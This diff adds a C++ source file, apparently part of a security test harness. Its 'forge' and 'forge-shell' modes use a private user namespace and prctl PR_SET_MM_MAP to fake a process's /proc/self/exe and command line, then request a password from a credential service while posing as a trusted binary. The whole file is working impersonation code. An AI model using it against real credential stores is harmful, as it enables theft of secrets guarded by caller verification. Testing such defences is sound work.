@@ -1,0 +1,206 @@
+// forge IMAGE: in a user namespace of its own, where it holds every
+// capability over itself, this process makes the kernel show IMAGE as its
+// executable (/proc/self/exe names IMAGE's device and inode, and opens its
+// content) and IMAGE as its command line (prctl PR_SET_MM_MAP), then sends
+// a password request of the client library's kind.
+//
+// forge-shell SHELL SCRIPT CLIENT: the same as SHELL running SCRIPT (the
+// command line "SHELL SCRIPT", SCRIPT open on descriptor 255 as bash keeps
+// it), then runs the command-line client CLIENT as its child for the
+// target; the child's answer goes to standard output.
+//
+// The kernel changes the executable only when no mapping of the old one is
+// left: the program's own mappings are first copied into anonymous memory
+// at the same addresses (mremap over them), so that it runs on unchanged.
+
+#include <fcntl.h>
+#include <linux/prctl.h>
+#include <sched.h>
+#include <sys/mman.h>
+#include <sys/prctl.h>
+#include <sys/stat.h>
+#include <sys/syscall.h>
+#include <unistd.h>
+
+#include <cstdio>
+#include <cstdlib>
+#include <cstring>
+#include <string>
+#include <vector>
+
+#include "HostileModes.h"
+#include "HostileRequest.h"
+
+namespace hostile {
+
+namespace {
+
+bool WriteFile(char const* path, std::string const& text) {
+    int const fd = ::open(path, O_WRONLY | O_CLOEXEC);
+    bool const written =
+        fd >= 0 && ::write(fd, text.data(), text.size()) == static_cast<ssize_t>(text.size());
+    if (fd >= 0)
+        ::close(fd);
+    return written;
+}
+
+std::string ReadFile(char const* path) {
+    std::string text;
+    int const fd = ::open(path, O_RDONLY | O_CLOEXEC);
+    char piece[4096];
+    ssize_t got = 0;
+    while (fd >= 0 && (got = ::read(fd, piece, sizeof piece)) > 0)
+        text.append(piece, static_cast<size_t>(got));
+    if (fd >= 0)
+        ::close(fd);
+    return text;
+}
+
+// A user namespace of this process's own, its uid mapped to root there.
+bool EnterOwnUserNamespace() {
+    uid_t const uid = ::getuid();
+    if (::unshare(CLONE_NEWUSER) != 0) {
+        std::printf("unshare: %s\n", std::strerror(errno));
+        return false;
+    }
+    return WriteFile("/proc/self/uid_map", "0 " + std::to_string(uid) + " 1\n");
+}
+
+// Copies `size` bytes byte by byte, unseen by an address sanitizer: the
+// program's own regions hold the sanitizer's red zones between globals.
+__attribute__((no_sanitize("address"))) void CopyRegion(void* to, void const* from, size_t size) {
+    auto* out = static_cast<unsigned char volatile*>(to);
+    auto const* in = static_cast<unsigned char const volatile*>(from);
+    for (size_t i = 0; i < size; ++i)
+        out[i] = in[i];
+}
+
+struct Region {
+    unsigned long start = 0, end = 0;
+    int prot = 0;
+};
+
+// Every mapping of this program's own file moved into anonymous memory with
+// the same content and protection, at the same address.
+bool LeaveOwnFile() {
+    struct stat self {};
+    if (::stat("/proc/self/exe", &self) != 0)
+        return false;
+    std::vector<Region> regions;
+    std::string const maps = ReadFile("/proc/self/maps");
+    for (size_t at = 0; at < maps.size();) {
+        size_t const end = maps.find('\n', at);
+        std::string const line = maps.substr(at, end - at);
+        at = end == std::string::npos ? maps.size() : end + 1;
+        Region region;
+        char perms[5] = {};
+        unsigned long inode = 0;
+        if (std::sscanf(line.c_str(), "%lx-%lx %4s %*s %*s %lu", &region.start, &region.end, perms,
+                        &inode) != 4 ||
+            inode != self.st_ino)
+            continue;
+        region.prot = (perms[0] == 'r' ? PROT_READ : 0) | (perms[1] == 'w' ? PROT_WRITE : 0) |
+                      (perms[2] == 'x' ? PROT_EXEC : 0);
+        regions.push_back(region);
+    }
+    for (Region const& region : regions) {
+        size_t const size = region.end - region.start;
+        void* const origin = reinterpret_cast<void*>(region.start);
+        void* const copy =
+            ::mmap(nullptr, size, PROT_READ | PROT_WRITE, MAP_PRIVATE | MAP_ANONYMOUS, -1, 0);
+        if (copy == MAP_FAILED)
+            return false;
+        if ((region.prot & PROT_READ) != 0)
+            CopyRegion(copy, origin, size);
+        if (::mprotect(copy, size, region.prot) != 0 ||
+            ::mremap(copy, size, size, MREMAP_MAYMOVE | MREMAP_FIXED, origin) == MAP_FAILED)
+            return false;
+    }
+    return !regions.empty();
+}
+
+// /proc/self/stat field `field` (as proc(5) numbers them) as a number.
+unsigned long long StatField(std::string const& stat, int field) {
+    size_t at = stat.rfind(')') + 2;
+    for (int number = 3; number < field; ++number)
+        at = stat.find(' ', at) + 1;
+    return std::strtoull(stat.c_str() + at, nullptr, 10);
+}
+
+// The command line shown from here on: the words, each with its NUL.
+char g_commandLine[4096];
+
+// IMAGE as the executable and `words` as the command line.
+bool PoseAs(std::string const& image, std::vector<std::string> const& words) {
+    int const exe = ::open(image.c_str(), O_RDONLY | O_CLOEXEC);
+    if (exe < 0) {
+        std::printf("cannot open %s\n", image.c_str());
+        return false;
+    }
+    size_t length = 0;
+    for (std::string const& word : words) {
+        if (length + word.size() + 1 > sizeof g_commandLine)
+            return false;
+        std::memcpy(g_commandLine + length, word.c_str(), word.size() + 1);
+        length += word.size() + 1;
+    }
+    if (!LeaveOwnFile()) {
+        std::printf("cannot move the program into anonymous memory\n");
+        return false;
+    }
+    std::string const stat = ReadFile("/proc/self/stat");
+    prctl_mm_map map{};
+    map.start_code = StatField(stat, 26);
+    map.end_code = StatField(stat, 27);
+    map.start_stack = StatField(stat, 28);
+    map.start_data = StatField(stat, 45);
+    map.end_data = StatField(stat, 46);
+    map.start_brk = StatField(stat, 47);
+    map.brk = static_cast<unsigned long long>(::syscall(SYS_brk, 0));
+    map.arg_start = reinterpret_cast<unsigned long long>(g_commandLine);
+    map.arg_end = map.arg_start + length;
+    map.env_start = StatField(stat, 50);
+    map.env_end = StatField(stat, 51);
+    map.exe_fd = static_cast<unsigned>(exe);
+    if (::prctl(PR_SET_MM, PR_SET_MM_MAP, &map, sizeof map, 0) != 0) {
+        std::printf("prctl PR_SET_MM_MAP: %s\n", std::strerror(errno));
+        return false;
+    }
+    ::close(exe);
+    return true;
+}
+
+}  // namespace
+
+int Forge(Target const& target, std::vector<std::string> const& args) {
+    if (args.size() != 1)
+        return kUsage;
+    std::string const message = RequestMessage(target);
+    if (!EnterOwnUserNamespace() || !PoseAs(args[0], {args[0]}))
+        return kFailed;
+    return SendAndJudge(target.port, message);
+}
+
+int ForgeShell(Target const& target, std::vector<std::string> const& args) {
+    if (args.size() != 3)
+        return kUsage;
+    std::string const &shell = args[0], &script = args[1], &client = args[2];
+    std::vector<std::string> const command{
+        client, "GetPassword",
+        "-p",   "AppDescs.AppID=" + target.appId,
+        "-p",   "Query=" + target.query,
+        "-p",   "ConnectionParms.Port=" + std::to_string(target.port),
+        "-o",   "Password"};
+    std::vector<char const*> const argv = Argv(command);
+    int const held = ::open(script.c_str(), O_RDONLY | O_CLOEXEC);
+    if (held < 0 || ::dup3(held, 255, O_CLOEXEC) != 255) {
+        std::printf("cannot hold %s\n", script.c_str());
+        return kFailed;
+    }
+    ::close(held);
+    if (!EnterOwnUserNamespace() || !PoseAs(shell, {shell, script}))
+        return kFailed;
+    return RunClient(argv);
+}
+
+}  // namespace hostile
